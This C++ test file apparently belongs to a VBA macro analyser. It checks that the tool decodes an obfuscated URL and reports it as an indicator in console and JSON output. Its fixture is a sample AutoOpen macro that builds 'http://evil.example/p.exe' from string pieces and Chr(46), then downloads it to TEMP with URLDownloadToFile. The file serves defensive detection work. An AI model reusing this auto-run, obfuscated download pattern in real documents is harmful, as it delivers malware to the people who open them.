// Through the tool: a string the code builds from constants and Chr calls
// comes out as a Folded String row with its value, and the URL in it as a
// row of its own, in the console and in the JSON report.
#include <gtest/gtest.h>

#include <rapidjson/document.h>

#include <string>
#include <vector>

#include "ovba_compressor.h"
#include "support/nested_fixtures.h"
#include "support/run_tool.h"

namespace {

using Bytes = std::vector<uint8_t>;

// Puts the four module-signature bytes before the compressed source and stores the result as the
// only stream, Module1, of a compound file.
Bytes ModuleFile(const std::string& source) {
    Bytes stream = {0x01, 0x16, 0x01, 0x00};
    const Bytes packed = ovba_test::Compress(Bytes(source.begin(), source.end()));
    stream.insert(stream.end(), packed.begin(), packed.end());
    return nestfix::Compound({{u"Module1", stream}});
}

// The URL never appears whole. It only exists once the & pieces, the constant H and Chr(46), a
// dot, are joined. The assignment to u is the module's fourth line, which is the "Module1:4" the
// rows expect.
const std::string kBuilder =
    "Attribute VB_Name = \"Module1\"\r\n"
    "Const H = \"evil.example\"\r\n"
    "Sub AutoOpen()\r\n"
    "    u = \"ht\" & \"tp:/\" & \"/\" & H & \"/p\" & Chr(46) & \"exe\"\r\n"
    "    URLDownloadToFile 0, u, Environ(\"TEMP\") & \"\\p.exe\", 0, 0\r\n"
    "End Sub\r\n";

// Each call gets a fresh temporary folder, used as the working directory. The input path goes
// before the command words.
ToolRun RunOn(const Bytes& file, std::vector<std::string> args) {
    const std::string dir = MakeTempDir();
    const std::string path = dir + "/case.doc";
    EXPECT_TRUE(WriteFileBytes(path, file));
    args.insert(args.begin(), path);
    return RunTool(args, dir);
}

TEST(FoldOutput, BuiltUrlIsARowWithItsValue) {
    // The console run must succeed and show the expression, its folded value, and the URL as its
    // own IOC row.
    const ToolRun text = RunOn(ModuleFile(kBuilder), {"info"});
    EXPECT_EQ(text.Status, 0) << text.Output;
    for (const char* line : {
             "  Module1:4: Folded String: \"ht\" & \"tp:/\" & \"/\" & H & \"/p\" & Chr(46) & \"exe\"",
             "-> \"http://evil.example/p.exe\"",
             "  Module1:4: IOC: http://evil.example/p.exe (URL)",
         })
        EXPECT_NE(text.Output.find(line), std::string::npos) << "missing: " << line << "\n" << text.Output;

    const ToolRun json = RunOn(ModuleFile(kBuilder), {"info", "--json"});
    rapidjson::Document d;
    ASSERT_FALSE(d.Parse(json.Output.c_str()).HasParseError()) << json.Output;
    bool folded = false, url = false;
    // Rows of other categories are skipped. The flags are checked after the loop, so a missing
    // Folded String or URL row fails the test instead of passing unnoticed.
    for (const auto& row : d["indicators"].GetArray()) {
        const std::string cat = row["category"].GetString();
        if (cat == "Folded String") {
            folded = true;
            EXPECT_STREQ(row["group"].GetString(), "decoded");
            EXPECT_STREQ(row["decoded"].GetString(), "http://evil.example/p.exe");
            EXPECT_STREQ(row["argument"].GetString(), "built with &, Chr, constants; from h");
            EXPECT_STREQ(row["procedure"].GetString(), "AutoOpen");
        }
        // Only the IOC whose keyword is the folded URL counts, and its context must mark it as
        // decoded.
        if (cat == "IOC" && std::string(row["keyword"].GetString()) == "http://evil.example/p.exe") {
            url = true;
            EXPECT_STREQ(row["context"].GetString(), "decoded");
        }
    }
    EXPECT_TRUE(folded && url) << json.Output;
}

}  // namespace
